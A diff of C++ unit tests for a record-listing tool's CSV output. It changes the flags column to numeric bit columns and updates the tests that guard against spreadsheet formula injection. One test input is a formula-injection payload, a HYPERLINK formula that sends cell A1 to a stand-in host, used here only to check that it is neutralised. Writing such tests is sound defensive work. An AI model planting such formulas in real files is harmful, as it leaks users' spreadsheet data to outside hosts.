@@ -75,7 +75,7 @@ TEST_F(ListModeTest, RecordsBeyondTheLastAreaNumberAreReportedNotListed) {
     std::filesystem::resize_file(dataFile_, 32769 * RecordBytes);
     const ToolRun run = Tool({"--csv", dataFile_, "32767"});
     EXPECT_EQ(run.exit.status, 0);
-    EXPECT_EQ(run.out, "area,bit4,flags,text\n32767,0,'----,\n");
+    EXPECT_EQ(run.out, "area,bit4,flags,bit0,bit1,bit2,bit3,text\n32767,0,0,0,0,0,0,\n");
     EXPECT_EQ(run.err, "areaflag-list: " + dataFile_ +
                            ": holds 32769 records; those after area 32767 are beyond areaflag's "
                            "reach and not listed\n");
@@ -93,17 +93,17 @@ TEST_F(ListModeTest, CsvHasOneHeaderRowAndQuotesWhatNeedsIt) {
     WriteData(data);
     const ToolRun run = Tool({"--csv", dataFile_});
     EXPECT_EQ(run.exit.status, 0);
-    // Control bytes are shown as ^X in CSV too, so a line end never splits a row; flags
-    // that begin with "-" are kept from being read as a formula.
+    // Control bytes are shown as ^X in CSV too, so a line end never splits a row.
     EXPECT_EQ(run.out,
-              "area,bit4,flags,text\n"
-              "1,1,'----,\"Say \"\"hi\"\", world\"\n"
-              "2,0,'---3,plain text\n"
-              "3,0,'----,\"a,b^M^J\"\n");
+              "area,bit4,flags,bit0,bit1,bit2,bit3,text\n"
+              "1,1,16,0,0,0,0,\"Say \"\"hi\"\", world\"\n"
+              "2,0,8,0,0,0,1,plain text\n"
+              "3,0,0,0,0,0,0,\"a,b^M^J\"\n");
 }
 
-// A cell that a spreadsheet would run as a formula, or read as a number and drop its
-// leading zero, begins with "'"; in every CSV the tool writes.
+// A text cell that a spreadsheet would run as a formula, or read as a number and drop its
+// leading zero, begins with "'"; in every CSV the tool writes. The tool's own cells are
+// plain numbers that need no mark: the Flags byte (bits 5 to 7 too) and one column a bit.
 TEST_F(ListModeTest, CsvCellsNeverReachASpreadsheetAsFormulas) {
     struct Case {
         const char* text;
@@ -112,12 +112,14 @@ TEST_F(ListModeTest, CsvCellsNeverReachASpreadsheetAsFormulas) {
     };
     const Case cases[] = {
         {"=HYPERLINK(\"http://x.example/?\"&A1,\"x\")", 0x0F,
-         "0,'0123,\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"x\"\")\""},
-        {"+1+1", 0x0A, "0,'-1-3,'+1+1"},
-        {"-2+3", 0x1F, "1,'0123,'-2+3"},
-        {"@SUM(A1)", 0x01, "0,0---,'@SUM(A1)"},
-        {"-7", 0x11, "1,0---,-7"},
-        {"plain, kept", 0x00, "0,'----,\"plain, kept\""},
+         "0,15,1,1,1,1,\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"x\"\")\""},
+        {"+1+1", 0x0A, "0,10,0,1,0,1,'+1+1"},
+        {"-2+3", 0x1F, "1,31,1,1,1,1,'-2+3"},
+        {"@SUM(A1)", 0x01, "0,1,1,0,0,0,'@SUM(A1)"},
+        {"-7", 0x11, "1,17,1,0,0,0,-7"},
+        {"0123", 0xE5, "0,229,1,0,1,0,'0123"},
+        {"Files", 0xFF, "1,255,1,1,1,1,Files"},
+        {"plain, kept", 0x00, "0,0,0,0,0,0,\"plain, kept\""},
     };
     std::string data = RandomRecords(std::size(cases));
     for (std::size_t i = 0; i < std::size(cases); ++i) {
@@ -205,11 +207,13 @@ TEST_F(ListModeTest, CodePage437TextsShowAsTheirCharactersInAUtf8Locale) {
          "<C9><CD><BB> <E1>^[\n"},
         {{"--csv", dataFile_, "1", "1"},
          "C.UTF-8",
-         "area,bit4,flags,text (UTF-8)\n1,0,'----,Spiele f\u00fcr DOS \u2554\u2550\u2557 "
+         "area,bit4,flags,bit0,bit1,bit2,bit3,text (UTF-8)\n1,0,0,0,0,0,0,Spiele f\u00fcr DOS "
+         "\u2554\u2550\u2557 "
          "\u00df^[\n"},
         {{"--csv", "--raw", dataFile_, "1", "1"},
          "C.UTF-8",
-         "area,bit4,flags,text\n1,0,'----,Spiele f<81>r DOS <C9><CD><BB> <E1>^[\n"},
+         "area,bit4,flags,bit0,bit1,bit2,bit3,text\n1,0,0,0,0,0,0,Spiele f<81>r DOS <C9><CD><BB> "
+         "<E1>^[\n"},
     };
     for (const Case& c : cases) {
         SessionOptions options = ToolOptions(c.args);
